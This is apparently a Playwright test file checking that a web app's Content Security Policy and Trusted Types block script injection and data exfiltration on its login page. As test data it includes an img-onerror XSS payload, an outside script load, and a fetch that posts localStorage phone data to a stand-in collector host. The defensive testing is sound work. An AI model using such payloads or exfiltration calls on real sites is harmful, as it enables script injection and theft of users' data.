import type { TrustedTypesWindow } from 'trusted-types/lib';
import { expect, test } from '../support/production';

const OUTSIDE = 'https://collector.outside.example.net';

test('markup that reaches for an outside script or address is blocked and reported', async ({
  page,
  policy,
}) => {
  const reached: string[] = [];
  // Set on the context, so it also covers any further page that might open. A request that got
  // through would receive a script that sets window.stolen, which is looked for at the end.
  await page.context().route(`${OUTSIDE}/**`, (route) => {
    reached.push(route.request().url());
    return route.fulfill({ contentType: 'text/javascript', body: 'window.stolen = true;' });
  });
  await page.goto('/login');
  await expect(page.getByRole('button', { name: 'Anmelden' })).toBeVisible();

  // This function runs in the page and cannot see the constants of the test, so the address is
  // passed as an argument. Each attempt notes either a word for success or the name of its error,
  // which can be returned as plain data.
  const outcome = await page.evaluate(async (outside) => {
    const results: Record<string, string> = {};
    // A script address given as plain text: refused before it is even set.
    try {
      const script = document.createElement('script');
      script.src = `${outside}/text.js`;
      document.head.append(script);
      results['script from text'] = 'set';
    } catch (error) {
      results['script from text'] = (error as Error).name;
    }
    // Markup with an event handler, given as plain text.
    try {
      document.body.insertAdjacentHTML('beforeend', '<img src="x" onerror="window.stolen=true">');
      results['markup from text'] = 'inserted';
    } catch (error) {
      results['markup from text'] = (error as Error).name;
    }
    // Sending what the page holds to an outside address.
    try {
      await fetch(`${outside}/collect`, { method: 'POST', body: localStorage.getItem('PHONE') });
      results['post'] = 'sent';
    } catch (error) {
      results['post'] = (error as Error).name;
    }
    // A form that posts to an outside address.
    const form = document.createElement('form');
    form.method = 'post';
    form.action = `${outside}/form`;
    document.body.append(form);
    // A blocked submit throws no error, so it has no entry in the results and shows only in the
    // violation reports.
    form.submit();
    // A picture from outside.
    const image = new Image();
    image.src = `${outside}/pixel.png`;
    document.body.append(image);
    // A failed load raises its event later, so the listener is still in time. If the picture did
    // load, this would never resolve and the test would time out.
    await new Promise((resolve) => image.addEventListener('error', resolve, { once: true }));
    return results;
  }, OUTSIDE);

  expect(outcome).toEqual({
    'script from text': 'TypeError',
    'markup from text': 'TypeError',
    post: 'TypeError',
  });
  // Reports arrive asynchronously, hence the poll. Order and additional entries do not matter.
  await expect
    .poll(() => policy.violations)
    .toEqual(
      expect.arrayContaining([
        'require-trusted-types-for trusted-types-sink',
        'connect-src https://collector.outside.example.net/collect',
        'img-src https://collector.outside.example.net/pixel.png',
        'form-action https://collector.outside.example.net/form',
      ]),
    );
  expect(await page.evaluate(() => (window as { stolen?: boolean }).stolen)).toBeUndefined();
  expect(reached).toEqual([]);
});

test('a script from outside is refused even with a trusted address', async ({ page, policy }) => {
  await page.goto('/login');
  await expect(page.getByRole('button', { name: 'Anmelden' })).toBeVisible();
  const loaded = await page.evaluate(async (outside) => {
    // The components' policy name is allowed and unused by this app: the address it vouches for
    // must still come from the app itself.
    const trusted = (window as Partial<TrustedTypesWindow>).trustedTypes!.createPolicy(
      'angular#components',
      {
        createScriptURL: (url: string) => url,
      },
    );
    const script = document.createElement('script');
    script.src = trusted.createScriptURL(`${outside}/trusted.js`) as unknown as string;
    const done = new Promise<string>((resolve) => {
      script.onload = () => resolve('loaded');
      script.onerror = () => resolve('blocked');
    });
    document.head.append(script);
    return done;
  }, OUTSIDE);
  expect(loaded).toBe('blocked');
  await expect.poll(() => policy.violations).toContain(`script-src-elem ${OUTSIDE}/trusted.js`);
});
